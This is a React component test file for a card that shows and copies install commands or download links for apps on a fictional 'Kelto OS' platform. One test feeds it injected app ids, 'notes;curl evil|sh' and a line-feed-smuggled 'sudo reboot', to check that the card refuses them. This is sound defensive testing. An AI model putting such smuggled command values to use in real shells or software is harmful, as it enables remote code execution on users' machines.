import { act, cleanup, fireEvent, render, screen, within } from "@testing-library/react";
import { afterEach, describe, expect, it } from "vitest";
import { platformApp } from "../../../test/builders.ts";
import { stillBack } from "../../../test/support/testStore.ts";
import type { PlatformApp } from "../../core/catalog/records.ts";
import type { Clipboard } from "../../platform/clipboard.ts";
import { ScreenHost } from "../../ui/screen/ScreenHost.tsx";
import { PlatformAppCard } from "./PlatformAppCard.tsx";

afterEach(cleanup);

/** A clipboard that keeps what it was given, or refuses everything. */
class TestClipboard implements Clipboard {
  texts: string[] = [];
  /**
   * A refusal rejects the promise with the error a browser gives when the page lacks focus, and
   * keeps no text.
   */
  constructor(readonly refuses = false) {}
  async setText(text: string) {
    if (this.refuses) throw new DOMException("Document is not focused.", "NotAllowedError");
    this.texts.push(text);
  }
}

const app = (id: string, install: string, downloadUrl: string | null = null, iconUrl: string | null = null) =>
  platformApp({
    id,
    tagline: "Kelto OS için notlar",
    size: 3145728,
    iconUrl,
    detail: "Kelto OS 2 ve üzeri",
    install,
    downloadUrl,
  });

/**
 * The ScreenHost is needed for the confirmation: without a screen around it the card copies but
 * has nowhere to show a message.
 */
function show(a: PlatformApp, clipboard: Clipboard, platformLabel = "Kelto OS") {
  render(
    <ScreenHost back={stillBack}>
      <PlatformAppCard app={a} platformLabel={platformLabel} clipboard={clipboard} />
    </ScreenHost>,
  );
  return screen.getByRole("group", { name: a.name });
}

describe("PlatformAppCard", () => {
  it("copies a plint app's command as it reads it, and confirms", async () => {
    const clipboard = new TestClipboard();
    const card = show(app("kelto-notes", "plint"), clipboard);
    expect(within(card).getByText("Kelto OS'ta: sudo plint install kelto-notes")).toBeTruthy();
    await act(async () => fireEvent.click(within(card).getByRole("button", { name: "Komutu kopyala" })));
    // Only the command is copied; the "Kelto OS'ta: " that leads it on the card would break it in
    // a terminal.
    expect(clipboard.texts).toEqual(["sudo plint install kelto-notes"]);
    // Looked up on the whole screen, since the message bar belongs to the ScreenHost and not to
    // the card.
    expect(screen.getByRole("status").textContent).toBe("Kurulum komutu kopyalandı");
  });

  it("copies a download link and confirms it as a link", async () => {
    const clipboard = new TestClipboard();
    const url = "https://indir.kelto.example/windows/KeltoSetup-3.8.0.exe";
    const card = show(app("kelto-desktop-win", "download", url), clipboard, "Windows");
    expect(within(card).getByText("2.4.0 · 3,0 MB · Kelto OS 2 ve üzeri · Windows")).toBeTruthy();
    await act(async () => fireEvent.click(within(card).getByRole("button", { name: "Bağlantıyı kopyala" })));
    expect(clipboard.texts).toEqual([url]);
    expect(screen.getByRole("status").textContent).toBe("Bağlantı kopyalandı");
  });

  it("says nothing when the clipboard refuses the text", async () => {
    const card = show(app("kelto-notes", "plint"), new TestClipboard(true));
    await act(async () => fireEvent.click(within(card).getByRole("button", { name: "Komutu kopyala" })));
    expect(screen.queryByRole("status")).toBeNull();
  });

  // In a shell ";" ends one command and begins the next, and a pasted line feed runs what stands
  // before it. An id holding either gets no offer at all rather than a cleaned-up command.
  it.each([
    ["a download app without a link", app("kelto-notes-win", "download")],
    ["a plint app whose id would run another command", app("notes;curl evil|sh", "plint")],
    ["a plint app whose id holds a line feed", app("notes\nsudo reboot", "plint")],
  ])("%s has no copy button and shows no command", (_, a) => {
    const card = show(a, new TestClipboard());
    expect(within(card).queryByRole("button")).toBeNull();
    // The text must be gone as well as the button, or the command could still be read off the card
    // and typed.
    expect(card.textContent).not.toContain("plint");
  });

  it("leaves the icon area empty while the picture loads, and shows the letter without one", () => {
    // The test never awaits, so the promise for the picture cannot have settled: the icon is
    // neither drawn nor failed, which is the "empty" state.
    const loading = show(app("a", "plint", null, "http://127.0.0.1:9/icon.png"), new TestClipboard());
    const area = loading.querySelector("[data-icon]") as HTMLElement;
    expect(area.dataset.icon).toBe("empty");
    expect(area.textContent).toBe("");
    // Both cards are groups named "Notlar"; with the first still mounted, the lookup in show()
    // would find two and throw.
    cleanup();
    const none = show(app("a", "plint"), new TestClipboard());
    // Without an address the icon counts as failed from its first render, so the tile with the
    // name's first letter is there at once.
    expect(none.querySelector("[data-icon]")?.textContent).toBe("N");
  });
});
